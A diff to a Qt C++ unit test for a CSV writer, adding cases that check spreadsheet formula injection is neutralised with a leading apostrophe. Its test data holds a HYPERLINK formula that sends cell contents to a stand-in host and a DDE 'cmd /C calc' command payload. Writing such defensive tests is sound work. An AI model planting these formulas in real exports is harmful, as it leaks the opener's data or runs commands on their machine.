@@ -36,6 +36,8 @@ private slots:
     void variantValues();
     void valuesAsSqliteReturnsThem();
 
+    void formulasAreNeutralised_data();
+    void formulasAreNeutralised();
     void largeOutputGrowsIntact();
     void takeStartsAFreshText();
 
@@ -208,7 +210,9 @@ void TestCsvWriter::variantValues_data()
     QTest::newRow("double") << QVariant(1500.0) << QByteArray("1500.0") << QByteArray("1500.0");
     QTest::newRow("float") << QVariant(0.5f) << QByteArray("0.5") << QByteArray("0.5");
     QTest::newRow("bool") << QVariant(true) << QByteArray("true") << QByteArray("true");
-    QTest::newRow("bytes") << QVariant(QByteArray("a,b")) << QByteArray("\"a,b\"") << QByteArray("\"a,b\"");
+    // A BLOB as hex, so the file stays valid UTF-8 whatever its bytes.
+    QTest::newRow("bytes") << QVariant(QByteArray("a,b\xff\x00", 5)) << QByteArray("612C62FF00")
+                           << QByteArray("612C62FF00");
     QTest::newRow("date") << QVariant(QDate(2025, 3, 5)) << QByteArray("2025-03-05") << QByteArray("2025-03-05");
 }
 
@@ -245,6 +249,44 @@ void TestCsvWriter::valuesAsSqliteReturnsThem()
         writer.endRow();
     }
     QCOMPARE(writer.take(), QByteArray("42,1500.0,\"Ali, \"\"Bhai\"\"\",null\r\n-1,0.1,ok,"));
+}
+
+void TestCsvWriter::formulasAreNeutralised_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QByteArray>("field");
+
+    QTest::newRow("hyperlink") << QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"x\")")
+                               << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"x\"\")\"");
+    QTest::newRow("equals alone") << QStringLiteral("=") << QByteArray("'=");
+    QTest::newRow("at sign") << QStringLiteral("@SUM(A1:A9)") << QByteArray("'@SUM(A1:A9)");
+    QTest::newRow("tab first") << QStringLiteral("\t=1") << QByteArray("'\t=1");
+    QTest::newRow("carriage return first") << QStringLiteral("\r=1") << QByteArray("\"'\r=1\"");
+    QTest::newRow("plus and a command") << QStringLiteral("+cmd|' /C calc'!A0") << QByteArray("'+cmd|' /C calc'!A0");
+    QTest::newRow("minus and a formula") << QStringLiteral("-A1+A2") << QByteArray("'-A1+A2");
+    QTest::newRow("phone with country code") << QStringLiteral("+92 300 1234567") << QByteArray("+92 300 1234567");
+    QTest::newRow("negative amount") << QStringLiteral("-5") << QByteArray("-5");
+    QTest::newRow("sum of digits") << QStringLiteral("-2+3") << QByteArray("-2+3");
+    QTest::newRow("dash and a blank") << QStringLiteral("- paid late") << QByteArray("- paid late");
+    QTest::newRow("dash alone") << QStringLiteral("-") << QByteArray("-");
+    QTest::newRow("plus alone") << QStringLiteral("+") << QByteArray("+");
+    QTest::newRow("equals inside") << QStringLiteral("a=b") << QByteArray("a=b");
+    QTest::newRow("urdu") << QStringLiteral("علی رضا") << QStringLiteral("علی رضا").toUtf8();
+}
+
+void TestCsvWriter::formulasAreNeutralised()
+{
+    QFETCH(QString, text);
+    QFETCH(QByteArray, field);
+
+    CsvWriter data;
+    data.addValue(QVariant(text));
+    QCOMPARE(data.take(), field);
+
+    // The program's own texts are written as they are.
+    CsvWriter own;
+    own.addText(QStringView(u"=== TRAVIK BACKUP ==="));
+    QCOMPARE(own.take(), QByteArray("=== TRAVIK BACKUP ==="));
 }
 
 // Far beyond the first buffer: nothing lost or shifted when the buffer grows
